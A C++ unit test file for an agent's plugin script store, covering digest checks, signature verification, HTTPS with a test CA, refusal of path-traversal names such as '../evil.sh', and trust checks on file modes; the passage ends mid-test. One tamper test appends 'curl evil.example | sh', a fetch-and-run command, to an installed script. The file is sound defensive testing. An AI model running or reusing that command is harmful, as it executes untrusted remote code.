// The script store against a real HTTP server on loopback: downloads of missing
// and stale scripts, digest checks, the error texts, refused names, the download
// time-out and size cap, installs that never disturb a script being run, signed
// scripts checked with a key made for the test, and HTTPS with a CA of the test.
#include "plugins/script_store.h"

#include <fcntl.h>
#include <sys/stat.h>
#include <unistd.h>

#include <algorithm>
#include <chrono>
#include <filesystem>
#include <fstream>
#include <functional>
#include <sstream>
#include <string>
#include <vector>

#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include "command/command_runner.h"
#include "plugins/script_server.h"
#include "plugins/test_ca.h"
#include "support/commands.h"
#include "support/eventually.h"
#include "support/log_capture.h"
#include "support/scoped_umask.h"
#include "support/signing_key.h"
#include "support/temp_tree.h"

namespace agent::plugins {
namespace {

using testing::ElementsAre;
using testing::HasSubstr;
using testing::IsEmpty;

// Runs CheckScript and DownloadScript against a ScriptServer on loopback and compares what they
// return with the directory, the file modes, the log and the requests the server saw.
// ScriptStoreTest offers hello.sh with its true digest, and each test spoils one thing, such as
// the body, the status, the name or the file on disk. SignedScriptTest adds a key to the fetch
// options, so the signature file is needed too. The trust tests at the end use no server; they
// build single entries with chosen modes and owners.
constexpr char kHello[] = "#!/bin/sh\necho hello\n";
constexpr char kOld[] = "#!/bin/sh\necho old\n";

// Copies the stream buffer as raw bytes. A file that cannot be opened gives an empty string, so
// compare the result with content that is not empty.
std::string ReadAll(const std::string& path) {
  std::ifstream in(path, std::ios::binary);
  std::stringstream text;
  text << in.rdbuf();
  return text.str();
}

// Uses stat, so a link reports the mode of its target. The mask keeps the sticky and set-id bits
// along with the permissions, and a path that does not exist gives 0.
mode_t ModeOf(const std::string& path) {
  struct stat st {};
  ::stat(path.c_str(), &st);
  return st.st_mode & 07777;
}

class ScriptStoreTest : public testing::Test {
 protected:
  // The reference copy lives outside the plugin directory, so that one starts empty. Its digest
  // comes from FileMd5 itself, which FileMd5Test checks against fixed values.
  void SetUp() override {
    std::filesystem::create_directories(dir_);
    tree_.Write("digest/hello.sh", kHello);
    hello_md5_ = *FileMd5(tree_.root() + "/digest/hello.sh");
    server_.SetBody("hello.sh", kHello);
  }

  // The plugin directory's entries, in name order.
  std::vector<std::string> Entries() const {
    std::vector<std::string> names;
    for (const auto& entry : std::filesystem::directory_iterator(dir_)) names.push_back(entry.path().filename());
    // The directory iterator promises no order, and the tests compare the names position by
    // position.
    std::sort(names.begin(), names.end());
    return names;
  }

  testing_support::LogCapture log_;
  testing_support::TempTree tree_;
  const std::string dir_ = tree_.root() + "/plugin/";
  testing_support::ScriptServer server_;
  std::string hello_md5_;
};

TEST(FileMd5Test, KnownDigestsInLowerCaseHex) {
  testing_support::TempTree tree;
  const std::vector<std::pair<std::string, std::string>> cases{
      {"", "d41d8cd98f00b204e9800998ecf8427e"},
      {"abc", "900150983cd24fb0d6963f7d28e17f72"},
      {"The quick brown fox jumps over the lazy dog", "9e107d9d372bb6826bd81d3542a419d6"},
  };
  for (const auto& [content, digest] : cases) {
    tree.Write("f", content);
    EXPECT_EQ(*FileMd5(tree.root() + "/f"), digest) << content;
  }
  // A missing file has to be an error; if it were read as empty content it would get the digest of
  // the first case.
  EXPECT_FALSE(FileMd5(tree.root() + "/missing").ok());
}

TEST_F(ScriptStoreTest, MissingScriptIsDownloadedAndMadeExecutable) {
  // A umask of 0 takes nothing away from the mode, so the 0755 expected below is what the
  // installer asked for.
  testing_support::ScopedUmask no_umask(0);
  ASSERT_TRUE(CheckScript(server_.Prefix(), dir_, "hello.sh", hello_md5_).ok());
  EXPECT_EQ(ReadAll(dir_ + "hello.sh"), kHello);
  EXPECT_EQ(ModeOf(dir_ + "hello.sh"), 0755u);
  EXPECT_THAT(server_.Requests(), ElementsAre("/hello.sh"));
  EXPECT_THAT(log_.Text(),
              HasSubstr("[plugins][checkScript] script " + dir_ +
                        "hello.sh not exists,download it success, downloadDomainName: " + server_.Prefix()));
}

TEST_F(ScriptStoreTest, ScriptWithExpectedDigestIsKeptAsItIs) {
  tree_.Write("plugin/hello.sh", kHello);
  ASSERT_TRUE(CheckScript(server_.Prefix(), dir_, "hello.sh", hello_md5_).ok());
  // No request at all: the digest of the file on disk decides before the network is used.
  EXPECT_THAT(server_.Requests(), IsEmpty());
  EXPECT_EQ(ModeOf(dir_ + "hello.sh"), 0755u);
  EXPECT_THAT(log_.Text(),
              HasSubstr("[plugins][checkScript] script hello.sh md5sum: " + hello_md5_ + ", checksum: " + hello_md5_));
}

TEST_F(ScriptStoreTest, StaleScriptIsReplaced) {
  tree_.Write("plugin/hello.sh", "#!/bin/sh\necho old\n");
  ASSERT_TRUE(CheckScript(server_.Prefix(), dir_, "hello.sh", hello_md5_).ok());
  EXPECT_EQ(ReadAll(dir_ + "hello.sh"), kHello);
  EXPECT_EQ(ModeOf(dir_ + "hello.sh"), 0755u);
  EXPECT_THAT(log_.Text(), HasSubstr("md5sum error,download it success"));
}

TEST_F(ScriptStoreTest, UpperCaseDigestNeverMatchesSoEveryCheckDownloadsAndFails) {
  std::string upper = hello_md5_;
  for (char& c : upper) c = static_cast<char>(std::toupper(static_cast<unsigned char>(c)));
  // The digest is computed in lower case and compared as text, so even the right content fails.
  // The second round shows that the first left nothing to reuse, which makes two requests.
  for (int run = 0; run < 2; ++run) {
    const absl::Status status = CheckScript(server_.Prefix(), dir_, "hello.sh", upper);
    EXPECT_FALSE(status.ok());
    EXPECT_THAT(std::string(status.message()), HasSubstr("does not match"));
  }
  EXPECT_THAT(server_.Requests(), ElementsAre("/hello.sh", "/hello.sh"));
  EXPECT_EQ(ModeOf(dir_ + "hello.sh") & 0111, 0u);
  EXPECT_THAT(Entries(), IsEmpty()) << "nothing unverified is left behind";
}

TEST_F(ScriptStoreTest, DownloadThatDoesNotMatchItsDigestIsNotMadeExecutable) {
  // The server answers normally with other content, so the digest is the only thing that can stop
  // this download.
  server_.SetBody("hello.sh", "#!/bin/sh\necho tampered\n");
  EXPECT_FALSE(CheckScript(server_.Prefix(), dir_, "hello.sh", hello_md5_).ok());
  EXPECT_EQ(ModeOf(dir_ + "hello.sh") & 0111, 0u);
  EXPECT_THAT(Entries(), IsEmpty());
}

TEST_F(ScriptStoreTest, FailedDownloadOfAStaleScriptLeavesItAsItWasAndNoTempFile) {
  // The failures are functions because each changes the server just before its own check. The
  // altered body is still set in the second round, but the server looks at statuses first, so that
  // round gets the 404.
  const std::vector<std::pair<std::string, std::function<void()>>> failures{
      {"digest mismatch", [&] { server_.SetBody("hello.sh", "#!/bin/sh\necho tampered\n"); }},
      {"not found", [&] { server_.SetStatus("hello.sh", 404); }},
  };
  for (const auto& [what, fail] : failures) {
    // Each round starts again from an old script that is executable, so the content and mode
    // checked afterwards can be told apart from those of a new install.
    tree_.Write("plugin/hello.sh", kOld);
    ::chmod((dir_ + "hello.sh").c_str(), 0755);
    fail();
    EXPECT_FALSE(CheckScript(server_.Prefix(), dir_, "hello.sh", hello_md5_).ok()) << what;
    EXPECT_EQ(ReadAll(dir_ + "hello.sh"), kOld) << what;
    EXPECT_EQ(ModeOf(dir_ + "hello.sh"), 0755u) << what;
    EXPECT_THAT(Entries(), ElementsAre("hello.sh")) << what;
  }
  EXPECT_THAT(log_.Text(), HasSubstr("[WARN][plugins][checkScript] download script hello.sh failed: "
                                     "downloaded script " +
                                     dir_ + "hello.sh does not match its md5sum"));
}

TEST_F(ScriptStoreTest, DownloadLargerThanTheCapFailsWithItsOwnLine) {
  // The cap itself is allowed: 16777216 bytes pass and one byte more fails.
  const std::string exact(kMaxScriptBytes, 'x');
  tree_.Write("digest/exact", exact);
  const std::string exact_md5 = *FileMd5(tree_.root() + "/digest/exact");
  server_.SetBody("exact.sh", exact);
  server_.SetBody("huge.sh", std::string(kMaxScriptBytes + 1, 'x'));

  EXPECT_TRUE(CheckScript(server_.Prefix(), dir_, "exact.sh", exact_md5).ok());
  // The digest given here belongs to the other file and could not match either, yet the size error
  // is returned, so the download is cut off before any digest is compared.
  const absl::Status status = CheckScript(server_.Prefix(), dir_, "huge.sh", exact_md5);
  EXPECT_EQ(status.message(), "download script failed, larger than 16777216 bytes");
  EXPECT_THAT(Entries(), ElementsAre("exact.sh"));
  const std::string text = log_.Text();
  EXPECT_THAT(text, HasSubstr("[WARN][plugins][downloadScript] download script huge.sh from " + server_.Prefix() +
                              "huge.sh failed, larger than 16777216 bytes\n"));
  EXPECT_THAT(text, HasSubstr("not exists,download it failed:download script failed, larger than 16777216 bytes"));
}

TEST_F(ScriptStoreTest, RunningScriptReadsTheWholeOldFileWhileTheNewOneIsInstalled) {
  // The shell reads its script a few KiB at a time: after the wait on the FIFO it
  // reads on past the padding, from whatever file it opened.
  const std::string fifo = tree_.root() + "/go";
  ASSERT_EQ(::mkfifo(fifo.c_str(), 0600), 0);
  // The padding is one long shell comment. It does nothing when run, but it puts the last echo far
  // beyond the first block the shell reads.
  const std::string old_script =
      "#!/bin/sh\nread go < " + fifo + "\n" + std::string(64 * 1024, '#') + "\necho old-end\n";
  tree_.Write("plugin/hello.sh", old_script);
  ::chmod((dir_ + "hello.sh").c_str(), 0755);
  // This descriptor stays with the old file even after the name points to a new one, which lets
  // the test look at the old content later.
  const int old_file = ::open((dir_ + "hello.sh").c_str(), O_RDONLY | O_CLOEXEC);
  ASSERT_GE(old_file, 0);

  command::Command run = testing_support::TestCommands().Start({.argv = {dir_ + "hello.sh"}});
  int go = -1;
  ASSERT_TRUE(testing_support::Eventually([&] {
    // Opening a FIFO for writing without blocking fails while nobody reads it. Success therefore
    // proves that the script has started and has reached its read line.
    go = ::open(fifo.c_str(), O_WRONLY | O_NONBLOCK | O_CLOEXEC);  // fails until the script waits on it
    return go >= 0;
  }));
  ASSERT_TRUE(CheckScript(server_.Prefix(), dir_, "hello.sh", hello_md5_).ok());
  EXPECT_EQ(ReadAll(dir_ + "hello.sh"), kHello);
  // Opening the descriptor's entry under /proc reaches the file it refers to, not the one that now
  // has its name. Overwriting the script in place would show up here.
  EXPECT_TRUE(ReadAll("/proc/self/fd/" + std::to_string(old_file)) == old_script) << "the old file is intact";
  ::close(old_file);

  // The newline ends the script's read, and the shell goes on past the padding only now, after the
  // new version was installed.
  ASSERT_EQ(::write(go, "\n", 1), 1);
  ::close(go);
  const command::RunResult result = command::CmdRunWithTimeout(run, std::chrono::seconds(10), 1);
  EXPECT_TRUE(result.error.ok()) << result.error;
  // The output is the last line of the old script; "hello" or a syntax error would mean the shell
  // had read from the new file.
  EXPECT_EQ(run.Stdout().bytes, "old-end\n");
}

TEST_F(ScriptStoreTest, DownloadWaitsInAPrivateTempFileThatNoScriptNameCanMatch) {
  testing_support::ScopedUmask no_umask(0);
  absl::StatusOr<DownloadedScript> download = DownloadScript(server_.Prefix(), dir_, "hello.sh");
  ASSERT_TRUE(download.ok()) << download.status();
  const std::string temp = download->temp_path();
  // dir_ ends with a slash, so its parent_path is the directory itself. The temp file must lie
  // directly in it.
  EXPECT_EQ(std::filesystem::path(temp).parent_path(), std::filesystem::path(dir_).parent_path());
  EXPECT_TRUE(IsDownloadTempName(std::filesystem::path(temp).filename()));
  EXPECT_EQ(ModeOf(temp), 0600u);
  EXPECT_EQ(ReadAll(temp), kHello);
  EXPECT_FALSE(std::filesystem::exists(dir_ + "hello.sh")) << "nothing is installed before the digest check";
  // Assigning an error destroys the held DownloadedScript, and with it must go the temp file.
  download = absl::UnknownError("dropped");
  EXPECT_FALSE(std::filesystem::exists(temp)) << "a download never installed is removed";

  // These are all valid script names, though some look much like a temp file. A real temp name
  // begins with two dots, which ValidateScriptName refuses, so the two kinds cannot meet.
  for (const std::string name : {"hello.sh", ".hello.sh", "hello.sh.download", ".x.download", "download"}) {
    EXPECT_TRUE(ValidateScriptName(name).ok()) << name;
    EXPECT_FALSE(IsDownloadTempName(name)) << name;
  }
}

TEST_F(ScriptStoreTest, NotFoundGivesTheStatusCodeError) {
  server_.SetStatus("hello.sh", 404);
  const absl::Status status = CheckScript(server_.Prefix(), dir_, "hello.sh", hello_md5_);
  // The caller gets the short text with the status code; the log lines checked below carry the URL
  // and the script name as well.
  EXPECT_EQ(status.message(), "download script failed, StatusCode:404");
  EXPECT_FALSE(std::filesystem::exists(dir_ + "hello.sh"));
  const std::string text = log_.Text();
  EXPECT_THAT(text, HasSubstr("[plugins][downloadScript] download script hello.sh from " + server_.Prefix() +
                              "hello.sh failed"));
  EXPECT_THAT(text, HasSubstr("not exists,download it failed:download script failed, StatusCode:404"));
}

TEST_F(ScriptStoreTest, UrlIsThePrefixFollowedDirectlyByTheName) {
  server_.SetBody("scripts/x.sh", kHello);
  // No slash is put between prefix and name, so the prefix must bring its own: "scripts/" and
  // "x.sh" give "/scripts/x.sh".
  absl::StatusOr<DownloadedScript> download = DownloadScript(server_.Prefix() + "scripts/", dir_, "x.sh");
  ASSERT_TRUE(download.ok());
  EXPECT_THAT(server_.Requests(), ElementsAre("/scripts/x.sh"));
  EXPECT_EQ(ReadAll(download->temp_path()), kHello);
}

TEST_F(ScriptStoreTest, NamesThatLeaveThePluginDirectoryAreRefused) {
  // Two dots are refused anywhere in a name, so "a..b.sh" fails although it would stay in the
  // directory. The empty name would otherwise stand for the directory itself.
  for (const std::string name : {"", "../evil.sh", "sub/evil.sh", "/tmp/evil.sh", "a..b.sh", ".."}) {
    const absl::Status status = CheckScript(server_.Prefix(), dir_, name, hello_md5_);
    EXPECT_EQ(status.code(), absl::StatusCode::kInvalidArgument) << name;
    // DownloadScript can be called without CheckScript, so it has to refuse the name itself.
    EXPECT_EQ(DownloadScript(server_.Prefix(), dir_, name).status().code(), absl::StatusCode::kInvalidArgument) << name;
  }
  EXPECT_THAT(server_.Requests(), IsEmpty());
  EXPECT_TRUE(std::filesystem::is_empty(dir_));
  EXPECT_FALSE(std::filesystem::exists(tree_.root() + "/evil.sh"));
}

TEST_F(ScriptStoreTest, OnlyHttpIsFetched) {
  // The file exists and can be read, so the failure below is due to the file scheme and not to a
  // missing source.
  tree_.Write("secret", "not for plugins\n");
  EXPECT_FALSE(DownloadScript("file://" + tree_.root() + "/", dir_, "secret").ok());
  EXPECT_FALSE(std::filesystem::exists(dir_ + "secret"));
}

TEST_F(ScriptStoreTest, ServerThatNeverAnswersTimesOut) {
  // The server takes the connection and reads the request but sends nothing back, so only the
  // client's own time-out can end the download.
  server_.Hang(true);
  // This time-out runs on real time. The limit of 3 seconds is ten times the 300 ms asked for,
  // which leaves room for a slow machine.
  const auto start = std::chrono::steady_clock::now();
  const absl::Status status =
      DownloadScript(server_.Prefix(), dir_, "hello.sh", {.timeout = std::chrono::milliseconds(300)}).status();
  EXPECT_FALSE(status.ok());
  EXPECT_LT(std::chrono::steady_clock::now() - start, std::chrono::seconds(3));
  EXPECT_THAT(log_.Text(), HasSubstr("[plugins][downloadScript] http server:" + server_.Prefix() + "hello.sh ,error:"));
  EXPECT_FALSE(std::filesystem::exists(dir_ + "hello.sh"));
}

TEST_F(ScriptStoreTest, UnreadableScriptIsAnErrorWithoutDownload) {
  std::filesystem::create_directories(dir_ + "hello.sh");  // a directory where the script should be
  EXPECT_FALSE(CheckScript(server_.Prefix(), dir_, "hello.sh", hello_md5_).ok());
  // A script that cannot be read counts neither as missing nor as stale, so nothing is fetched to
  // replace it.
  EXPECT_THAT(server_.Requests(), IsEmpty());
  EXPECT_THAT(log_.Text(), HasSubstr("[plugins][checkScript] open script hello.sh failed:"));
}

// A link where the script should be, to a file with the expected content: neither
// its digest is taken nor its mode changed, and nothing is downloaded over it.
TEST_F(ScriptStoreTest, ALinkInPlaceOfAScriptIsNeverFollowed) {
  // The target has exactly the expected content, so code that followed the link would find the
  // digest right and succeed.
  tree_.Write("target", kHello);
  const std::string target = tree_.root() + "/target";
  ASSERT_EQ(::chmod(target.c_str(), 0644), 0);
  ASSERT_EQ(::symlink(target.c_str(), (dir_ + "hello.sh").c_str()), 0);

  EXPECT_FALSE(CheckScript(server_.Prefix(), dir_, "hello.sh", hello_md5_).ok());
  EXPECT_EQ(FileMd5(dir_ + "hello.sh").status().message(), "open " + dir_ + "hello.sh: is a symbolic link, refused");
  EXPECT_THAT(log_.Text(), HasSubstr("[WARN][plugins][checkScript] open script hello.sh failed: open " + dir_ +
                                     "hello.sh: is a symbolic link, refused\n"));
  EXPECT_THAT(server_.Requests(), IsEmpty());
  // The target keeps 0644; making the script executable through the link would have changed it to
  // 0755.
  EXPECT_EQ(ModeOf(target), 0644u);
  EXPECT_EQ(ReadAll(target), kHello);
}

TEST_F(ScriptStoreTest, WithoutAKeyNoSignatureIsFetchedAndPlainHttpIsWarnedAboutOncePerName) {
  // A signature is on offer, so the missing request for it below means that the store never asked,
  // not that there was none.
  server_.SetBody("hello.sh.sig", testing_support::SigningKey().SignBase64(kHello));
  // This set remembers the names across calls. It must outlive both checks, or the second one
  // would warn again.
  WarnedNames warned;
  for (int download = 0; download < 2; ++download) {
    ASSERT_TRUE(CheckScript(server_.Prefix(), dir_, "hello.sh", hello_md5_, {.plain_http_warned = &warned}).ok());
    // Without the removal the second check would find a matching script and download nothing, and
    // the single warning would prove little.
    std::filesystem::remove(dir_ + "hello.sh");
  }
  EXPECT_THAT(server_.Requests(), ElementsAre("/hello.sh", "/hello.sh"));
  const std::string warning = "[WARN][plugins][downloadScript] script hello.sh is downloaded over plain http (" +
                              server_.Prefix() +
                              "hello.sh) and plugin.verify_key is not set: whoever is on the network path can change "
                              "what the agent runs\n";
  EXPECT_EQ(log_.Count(warning), 1u);
}

TEST_F(ScriptStoreTest, HttpsIsVerifiedWithTheConfiguredCaBundle) {
  const testing_support::TestCa ca(tree_.root(), "ca");
  // Both authorities are made the same way, but the server's certificate comes from the first.
  // Trusting the second must therefore break the handshake.
  const testing_support::TestCa other(tree_.root(), "other");
  server_.UseTls(ca.ServerCertFile(), ca.ServerKeyFile());
  ASSERT_EQ(server_.Prefix().rfind("https://", 0), 0u);

  const absl::Status refused =
      CheckScript(server_.Prefix(), dir_, "hello.sh", hello_md5_, {.ca_file = other.CertFile()});
  EXPECT_EQ(refused.code(), absl::StatusCode::kUnavailable) << refused;
  EXPECT_THAT(Entries(), IsEmpty());
  EXPECT_TRUE(CheckScript(server_.Prefix(), dir_, "hello.sh", hello_md5_, {.ca_file = ca.CertFile()}).ok());
  EXPECT_EQ(ReadAll(dir_ + "hello.sh"), kHello);
  EXPECT_THAT(server_.Requests(), ElementsAre("/hello.sh")) << "the refused peer never saw a request";
  EXPECT_THAT(log_.Text(), Not(HasSubstr("plain http")));
}

// Scripts signed with a key of the test, published beside them as <name>.sig.
class SignedScriptTest : public ScriptStoreTest {
 protected:
  // The base comes first because it makes the directory and the digest. From here on Check passes
  // a key, so a correct digest alone no longer installs a script.
  void SetUp() override {
    ScriptStoreTest::SetUp();
    tree_.Write("keys/verify.pem", key_.PublicPem());
    options_.key = *VerifyKey::FromPemFile(tree_ / "keys/verify.pem");
    Publish(kHello, key_.SignBase64(kHello));
  }

  // The server hands out `script` and `signature` as hello.sh and hello.sh.sig, and nothing else.
  void Publish(const std::string& script, const std::string& signature) {
    // Reset also forgets the recorded requests and any status set before, so the request lists in
    // these tests count from the last Publish.
    server_.Reset();
    server_.SetBody("hello.sh", script);
    server_.SetBody("hello.sh.sig", signature);
  }
  // A fresh plugin directory.
  void EmptyDir() const {
    std::filesystem::remove_all(dir_);
    std::filesystem::create_directories(dir_);
  }
  // Differs from the calls in the tests above by passing options_, whose key turns the signature
  // check on.
  absl::Status Check(const std::string& md5) { return CheckScript(server_.Prefix(), dir_, "hello.sh", md5, options_); }
  // Installs the signed script as a download does; the server then knows of no request.
  void Install() {
    ASSERT_TRUE(Check(hello_md5_).ok());
    Publish(kHello, key_.SignBase64(kHello));
  }
  std::string Refusal(const std::string& reason) const { return "refused " + dir_ + "hello.sh: " + reason; }
  std::string SignatureUrl() const { return server_.Prefix() + "hello.sh.sig"; }

  const testing_support::SigningKey key_;
  FetchOptions options_;
};

TEST_F(SignedScriptTest, DownloadIsInstalledOnlyWhenItsSignatureVerifies) {
  testing_support::ScopedUmask no_umask(0);
  const testing_support::SigningKey other_key;
  const std::string not_verified =
      "signature " + SignatureUrl() + " does not verify with the key of " + (tree_ / "keys/verify.pem");
  struct Case {
    std::string what;
    std::string signature;
    std::string refusal;  // empty: installed
  };
  // The bad signatures fail at different steps. "short" is proper base64 but decodes to 5 bytes
  // where 64 are needed, the other key's signature has the right length and fails to verify, and
  // the last case never gets one.
  const std::vector<Case> cases{
      {"good signature", key_.SignBase64(kHello), ""},
      {"signature with white space around", "\n " + key_.SignBase64(kHello) + "\n", ""},
      {"signed by another key", other_key.SignBase64(kHello), not_verified},
      {"signature of other bytes", key_.SignBase64(kOld), not_verified},
      {"not base64", "not a signature at all", "signature " + SignatureUrl() + ": not base64"},
      {"too short", testing_support::SigningKey::Base64("short"), "signature " + SignatureUrl() + ": 5 bytes, not 64"},
      {"no signature published", "", "no signature at " + SignatureUrl() + ": StatusCode:404"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.what);
    EmptyDir();
    Publish(kHello, c.signature);
    // Publish has set an empty body for the signature, but the server looks at statuses first, so
    // the 404 is what the client sees.
    if (c.signature.empty()) server_.SetStatus("hello.sh.sig", 404);
    const absl::Status status = Check(hello_md5_);
    if (c.refusal.empty()) {
      ASSERT_TRUE(status.ok()) << status;
      EXPECT_THAT(Entries(), ElementsAre("..hello.sh.sig", "hello.sh"));
      EXPECT_EQ(ModeOf(dir_ + "hello.sh"), 0755u);
      EXPECT_EQ(ModeOf(dir_ + "..hello.sh.sig"), 0600u);
      // The kept signature is written in one form, trimmed and with a single newline, so the case
      // with white space around it leaves the same bytes as the plain one.
      EXPECT_EQ(ReadAll(dir_ + "..hello.sh.sig"), key_.SignBase64(kHello) + "\n");
    } else {
      EXPECT_EQ(status.code(), absl::StatusCode::kPermissionDenied);
      EXPECT_EQ(status.message(), Refusal(c.refusal));
      EXPECT_THAT(Entries(), IsEmpty()) << "nothing installed, no temp file left";
    }
  }
}

TEST_F(SignedScriptTest, RefusedUpdateLeavesTheVerifiedScriptAndItsSignature) {
  Install();
  const std::string new_script = "#!/bin/sh\necho new\n";
  tree_.Write("digest/new.sh", new_script);
  // A freshly made key signs the new script. Its digest will match, so the signature is the only
  // reason left to refuse it.
  Publish(new_script, testing_support::SigningKey().SignBase64(new_script));
  EXPECT_EQ(Check(*FileMd5(tree_ / "digest/new.sh")).code(), absl::StatusCode::kPermissionDenied);
  // Both files were fetched before the refusal, so the old script and signature had to stay
  // untouched until the new pair was verified.
  EXPECT_THAT(server_.Requests(), ElementsAre("/hello.sh", "/hello.sh.sig"));
  EXPECT_EQ(ReadAll(dir_ + "hello.sh"), kHello);
  EXPECT_EQ(ModeOf(dir_ + "hello.sh"), 0755u);
  EXPECT_EQ(ReadAll(dir_ + "..hello.sh.sig"), key_.SignBase64(kHello) + "\n");
  EXPECT_THAT(Entries(), ElementsAre("..hello.sh.sig", "hello.sh"));
}

// What a run finds on disk decides whether the script is downloaded again.
TEST_F(SignedScriptTest, ScriptOnDiskRunsOnlyWithAKeptSignatureThatVerifiesIt) {
  const std::string new_script = "#!/bin/sh\necho new\n";
  tree_.Write("digest/new.sh", new_script);
  const std::string new_md5 = *FileMd5(tree_ / "digest/new.sh");
  struct Case {
    std::string what;
    std::function<void()> setup;  // after the signed script was installed
    std::string md5;              // expected now
    std::vector<std::string> requests;
  };
  // All four end with a good script; what differs is the cost. The first needs no request, while a
  // missing signature, one by another key or a new digest each lead to fetching script and
  // signature again.
  const std::vector<Case> cases{
      {"verified and expected", [] {}, hello_md5_, {}},
      {"put there by hand, without a signature",
       [&] { std::filesystem::remove(dir_ + "..hello.sh.sig"); },
       hello_md5_,
       {"/hello.sh", "/hello.sh.sig"}},
      {"kept signature made with another key (the key changed)",
       [&] { tree_.Write("plugin/..hello.sh.sig", testing_support::SigningKey().SignBase64(kHello)); },
       hello_md5_,
       {"/hello.sh", "/hello.sh.sig"}},
      {"a new version is expected",
       [&] { Publish(new_script, key_.SignBase64(new_script)); },
       new_md5,
       {"/hello.sh", "/hello.sh.sig"}},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.what);
    EmptyDir();
    // A setup step can change what the server offers, so the original pair is published again
    // before each install.
    Publish(kHello, key_.SignBase64(kHello));
    Install();
    // Runs after Install, which has cleared the request list, so the requests compared below are
    // those of the next check.
    c.setup();
    const absl::Status status = Check(c.md5);
    ASSERT_TRUE(status.ok()) << status;
    EXPECT_EQ(server_.Requests(), c.requests);
    EXPECT_EQ(ModeOf(dir_ + "hello.sh"), 0755u);
    // The second check shows that the first left a script and signature that verify each other;
    // otherwise it would download once more.
    EXPECT_EQ(Check(c.md5), absl::OkStatus()) << "verified now";
    EXPECT_EQ(server_.Requests(), c.requests) << "nothing more downloaded";
  }
}

TEST_F(SignedScriptTest, ScriptChangedAfterItsVerificationIsRefusedThenDownloadedAgain) {
  Install();
  // The kept signature stays as it was and no longer fits the file. This differs from an ordinary
  // update, where the old script still verifies and just has another digest than the one expected.
  std::ofstream(dir_ + "hello.sh", std::ios::app) << "curl evil.example | sh\n";
  const absl::Status status = Check(hello_md5_);
  EXPECT_EQ(status.code(), absl::StatusCode::kPermissionDenied);
  EXPECT_EQ(status.message(), Refusal("changed after its signature was verified (no longer executable; downloaded "
                                      "again at the next run)"));
  EXPECT_THAT(server_.Requests(), IsEmpty());
  // Without its execute bits the changed file can no longer be started directly, though it stays
  // on disk.
  EXPECT_EQ(ModeOf(dir_ + "hello.sh"), 0600u);
  // The signature is gone, so the next check finds an unsigned script and fetches both files,
  // which is how the refusal heals itself.
  EXPECT_THAT(Entries(), ElementsAre("hello.sh"));

  ASSERT_TRUE(Check(hello_md5_).ok());
  EXPECT_THAT(server_.Requests(), ElementsAre("/hello.sh", "/hello.sh.sig"));
  EXPECT_EQ(ReadAll(dir_ + "hello.sh"), kHello);
  EXPECT_EQ(ModeOf(dir_ + "hello.sh"), 0755u);
}

TEST(SignatureFileNameTest, NeitherAScriptNameNorADownloadTempName) {
  // The name "a.sig" already ends like a signature, so SignedScriptOf must take off one suffix and
  // no more to give it back.
  for (const std::string name : {"hello.sh", ".hidden", "x.download", "a.sig"}) {
    const std::string kept = SignatureFileName(name);
    EXPECT_FALSE(ValidateScriptName(kept).ok()) << kept;
    EXPECT_FALSE(IsDownloadTempName(kept)) << kept;
    EXPECT_EQ(SignedScriptOf(kept), name);
  }
  // None of these is a kept signature: "..sig" leaves no script name, ".x.sig" has one dot too
  // few, and a signature still being downloaded ends in ".download".
  for (const std::string entry :
       {"hello.sh", "..hello.sh.1.2.download", "..hello.sh.sig.1.2.download", "..sig", ".x.sig"}) {
    EXPECT_EQ(SignedScriptOf(entry), "") << entry;
  }
}

// What the trust checks make of entries of every kind; `mode` -1 makes a link.
struct TrustCase {
  std::string what;
  bool directory;
  int mode;
  std::string reason;  // after "refused <path>: "; empty when trusted
};

void MakeEntry(const std::string& path, const TrustCase& c) {
  if (c.mode < 0) {
    // The target exists and is no link itself, so the expected reason can appear only if the check
    // looks at the link and does not follow it.
    ASSERT_EQ(::symlink("/bin/sh", path.c_str()), 0);
    return;
  }
  if (c.directory) {
    std::filesystem::create_directory(path);
  } else {
    std::ofstream(path) << kHello;
  }
  // The mode is set separately because creation is subject to the umask: with 022 a directory
  // asked for as 0770 would become 0750 and pass as private.
  ASSERT_EQ(::chmod(path.c_str(), static_cast<mode_t>(c.mode)), 0);
}

void ExpectTrust(const absl::Status& status, const std::string& path, const TrustCase& c) {
  if (c.reason.empty()) {
    EXPECT_TRUE(status.ok()) << c.what << ": " << status;
  } else {
    // The message must quote the path just as the caller gave it, including the trailing slash of
    // a directory.
    EXPECT_EQ(status.message(), "refused " + path + ": " + c.reason) << c.what;
  }
}

TEST(TrustTest, OnlyTheAgentsOwnUnsharedDirectoryIsTrusted) {
  // Reading by others is accepted, writing is not. The sticky bit makes no difference, since
  // others could still add files to such a directory.
  const std::vector<TrustCase> cases{
      {"private", true, 0750, ""},
      {"readable by all", true, 0755, ""},
      {"writable by the group", true, 0770, "writable by group or others (mode 0770)"},
      {"writable by all", true, 0777, "writable by group or others (mode 0777)"},
      {"writable by all, sticky", true, 01777, "writable by group or others (mode 1777)"},
      {"a file", false, 0755, "not a directory"},
  };
  for (const TrustCase& c : cases) {
    testing_support::TempTree tree;
    const std::string dir = tree.root() + "/plugin/";
    // The entry is made without the trailing slash, because one case puts a regular file there;
    // the check below gets the path with it.
    MakeEntry(tree.root() + "/plugin", c);
    ExpectTrust(CheckTrustedDir(dir), dir, c);
  }
}

TEST(TrustTest, OnlyTheAgentsOwnUnsharedRegularScriptIsTrusted) {
  // 0775 and 0757 each open one of the two write bits, so a check that looked at only one of them
  // would fail here.
  const std::vector<TrustCase> cases{
      {"executable", false, 0755, ""},
      {"private", false, 0700, ""},
      {"writable by the group", false, 0775, "writable by group or others (mode 0775)"},
      {"writable by others", false, 0757, "writable by group or others (mode 0757)"},
      {"a symbolic link", false, -1, "is a symbolic link"},
      {"a directory", true, 0755, "not a regular file"},
  };
  for (const TrustCase& c : cases) {
    testing_support::TempTree tree;
    const std::string path = tree.root() + "/hello.sh";
    MakeEntry(path, c);
    ExpectTrust(CheckTrustedScript(path), path, c);
  }
  testing_support::TempTree tree;
  // Absence has to pass, or a first download could never take place.
  EXPECT_TRUE(CheckTrustedScript(tree.root() + "/absent.sh").ok()) << "a missing script is fetched";
}

TEST(TrustTest, ADirectoryOrScriptOfAnotherUserIsNotTrusted) {
  if (::geteuid() != 0) GTEST_SKIP() << "giving a file to another user needs root";
  testing_support::TempTree tree;
  tree.Write("plugin/hello.sh", kHello);
  const std::string dir = tree.root() + "/plugin/";
  // The test runs as root here, so any other owner is a foreign one, and the 0 in the expected
  // messages is the agent's own uid.
